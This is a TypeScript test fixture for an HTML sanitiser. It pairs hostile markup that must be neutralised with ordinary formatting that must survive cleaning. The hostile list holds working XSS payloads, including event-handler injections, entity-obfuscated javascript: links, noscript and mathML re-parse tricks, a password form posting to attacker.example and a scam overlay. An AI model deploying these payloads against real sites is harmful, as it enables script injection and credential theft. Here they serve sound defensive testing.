/**
 * Server HTML that must arrive harmless, and formatting that must survive. The pipe's unit test
 * and the browser journey both run this table. A payload that runs records itself in the page's
 * `__hits` list, opens a dialog or asks for an address on attacker.example.
 */

export const ATTACKER_ORIGIN = 'https://attacker.example';

/**
 * Both selectors are judged on the cleaned tree alone. They cannot tell whether a payload ran on
 * the way there, which is why the payloads also leave a trace of their own.
 */
export interface HostileHtml {
  /**
   * Often the same text that the payload passes to `run`, so a recorded hit leads back to its
   * entry. Some payloads use a shorter label: 'markup that re-parses into a handler' records
   * 'reparse', and 'frame with srcdoc' records 'srcdoc'.
   */
  name: string;
  /**
   * Markup exactly as it reaches the cleaner. Broken nesting is part of some payloads, such as the
   * maths one, which closes none of its elements; tidying it would change what the parser builds
   * and so what is tested.
   */
  html: string;
  /** Elements that must not be left after cleaning (CSS selector list). */
  forbidden: string;
  /**
   * An element the cleaner keeps (its inline style is formatting) but that the screen showing the
   * body must keep inside the body's own box.
   */
  confined?: string;
}

/**
 * The counterweight to the hostile entries: a cleaner that returned nothing at all would satisfy
 * every `forbidden` selector, but it would fail here.
 */
export interface BenignHtml {
  name: string;
  /**
   * The input, which need not match `kept` itself: some selectors ask for attributes that the
   * cleaner has to add.
   */
  html: string;
  /** What must still be there after cleaning (CSS selector list, each must match). */
  kept: string[];
}

/**
 * Builds the script text of a payload: `run('maths')` gives `__hits.push('maths');alert('maths')`.
 * The push comes first, so the hit is recorded before the dialog blocks the page. The name is
 * inserted as it stands and mostly lands inside a double-quoted attribute, so it must hold no
 * quotes. The re-parse entry uses it in an unquoted attribute, where a space would cut the handler
 * short; its one-word name keeps it whole.
 */
const run = (name: string) => `__hits.push('${name}');alert('${name}')`;

/**
 * Some entries depend on how a browser reads markup. `JaVa&#x53;cript&colon;` decodes to
 * `JaVaScript:`, so a check of the raw text misses it. In the `noscript` entry, a parser with
 * scripting on ends the element at the first `</noscript>`, inside the title, and the picture
 * becomes real; with scripting off it is only title text. The covering layer holds no script, so
 * its `confined` selector carries that case.
 */
export const HOSTILE_HTML: readonly HostileHtml[] = [
  {
    name: 'inline script',
    html: `<p>Notice</p><script>${run('inline script')}</script>`,
    forbidden: 'script',
  },
  {
    name: 'script from another site',
    html: `<script src="${ATTACKER_ORIGIN}/steal.js"></script><p>Notice</p>`,
    forbidden: 'script',
  },
  {
    name: 'picture with onerror',
    html: `<img src="data:image/png;base64,AA==" onerror="${run('picture with onerror')}">`,
    forbidden: '[onerror]',
  },
  {
    name: 'svg with onload',
    html: `<svg onload="${run('svg with onload')}"><circle r="4"></circle></svg>`,
    forbidden: '[onload]',
  },
  {
    name: 'body with onload',
    html: `<body onload="${run('body with onload')}"><p>Body</p></body>`,
    forbidden: '[onload]',
  },
  {
    name: 'details with ontoggle',
    html: `<details open ontoggle="${run('details with ontoggle')}"><summary>More</summary></details>`,
    forbidden: '[ontoggle]',
  },
  {
    name: 'javascript: link',
    html: `<a class="hostile-link" href="javascript:${run('javascript link')}">Read more</a>`,
    forbidden: '[href*="javascript" i]',
  },
  {
    name: 'javascript: link hidden by entities and case',
    html: `<a class="hostile-link" href="JaVa&#x53;cript&colon;${run('entity link')}">Open</a>`,
    forbidden: '[href*="script" i]',
  },
  {
    name: 'frame of another site',
    html: `<iframe src="${ATTACKER_ORIGIN}/frame"></iframe>`,
    forbidden: 'iframe',
  },
  {
    name: 'frame with srcdoc',
    html: `<iframe srcdoc="<script>parent.__hits.push('srcdoc')</script>"></iframe>`,
    forbidden: 'iframe, [srcdoc]',
  },
  {
    name: 'object',
    html: `<object data="${ATTACKER_ORIGIN}/object.swf" type="application/x-shockwave-flash"></object>`,
    forbidden: 'object',
  },
  {
    name: 'embed',
    html: `<embed src="${ATTACKER_ORIGIN}/embed.swf">`,
    forbidden: 'embed',
  },
  {
    name: 'svg with script',
    html: `<svg><script>${run('svg with script')}</script><circle r="4"></circle></svg>`,
    forbidden: 'script',
  },
  {
    name: 'svg link to javascript:',
    html: `<svg><a class="hostile-link" xlink:href="javascript:${run('svg link')}"><text y="10">Go</text></a></svg>`,
    forbidden: 'script',
  },
  {
    name: 'style sheet that loads and hides the app',
    // After some text, so the parser keeps the sheet in the body instead of moving it away.
    html: `<p>Hi</p><style>@import url("${ATTACKER_ORIGIN}/sheet.css"); ion-app { display: none; }</style>`,
    forbidden: 'style',
  },
  {
    name: 'linked style sheet',
    html: `<link rel="stylesheet" href="${ATTACKER_ORIGIN}/linked.css">`,
    forbidden: 'link',
  },
  {
    name: 'form asking for the password',
    html: `<form action="${ATTACKER_ORIGIN}/collect"><input name="password" type="password"><button formaction="${ATTACKER_ORIGIN}/collect">Send</button></form>`,
    forbidden: 'form, input, button',
  },
  {
    name: 'refresh to another site',
    html: `<meta http-equiv="refresh" content="0;url=${ATTACKER_ORIGIN}/moved">`,
    forbidden: 'meta',
  },
  {
    name: 'base address of another site',
    html: `<base href="${ATTACKER_ORIGIN}/"><a href="page">Page</a>`,
    forbidden: 'base',
  },
  {
    name: 'markup that re-parses into a handler',
    html: `<noscript><p title="</noscript><img src=x onerror=${run('reparse')}>"></noscript>`,
    forbidden: 'img, [onerror]',
  },
  {
    name: 'layer fixed over the whole screen',
    html:
      '<p>Notice</p><div class="covering-layer" style="position:fixed;inset:0;z-index:99999;' +
      'background:#c62828;color:#ffffff">Your account is locked, call +60 3-0000 0000</div>',
    forbidden: 'script',
    confined: '.covering-layer',
  },
  {
    name: 'maths wrapping a style sheet',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="${run('maths')}">`,
    forbidden: 'img, [onerror], style',
  },
];

/**
 * Parts of one selector must hold on the same element, so the first style entry needs both classes
 * and the colour on one paragraph. Style checks look for a property name, so a rewritten value
 * still matches. Two entries expect additions: a picture sent without `alt` must gain an empty
 * one, and a link with `target="_blank"` must gain `rel="noopener"`, while the mail link must get
 * no `rel`.
 */
export const BENIGN_HTML: readonly BenignHtml[] = [
  {
    name: 'text formatting',
    html: '<h2>Service notice</h2><p><strong>Bold</strong>, <em>italic</em>, <u>under</u>, <s>old</s><br>next</p>',
    kept: ['h2', 'p strong', 'p em', 'p u', 'p s', 'p br'],
  },
  {
    name: 'inline styles and classes',
    html: '<p class="ql-align-center lead" style="color: rgb(201, 162, 39); text-align: center">Gold</p>',
    kept: ['p.ql-align-center.lead[style*="color"]', 'p[style*="text-align"]'],
  },
  {
    name: 'lists, tables and pictures',
    html:
      '<ul><li>One</li></ul><ol><li>Two</li></ol><table><tbody><tr><td>Cell</td></tr></tbody></table>' +
      '<img src="data:image/png;base64,AA==" alt="Lift" width="40">',
    kept: ['ul li', 'ol li', 'table td', 'img[alt="Lift"][width="40"]'],
  },
  {
    name: 'a picture without a description, as decoration',
    html: '<p>Site photo</p><img src="data:image/png;base64,AA==">',
    kept: ['img[alt=""]'],
  },
  {
    name: 'links, opening a new window without a way back',
    html: '<a href="https://corvane.example/news" target="_blank">News</a> <a href="mailto:care@corvane.example">Mail</a>',
    kept: [
      'a[href="https://corvane.example/news"][target="_blank"][rel="noopener"]',
      'a[href="mailto:care@corvane.example"]:not([rel])',
    ],
  },
];
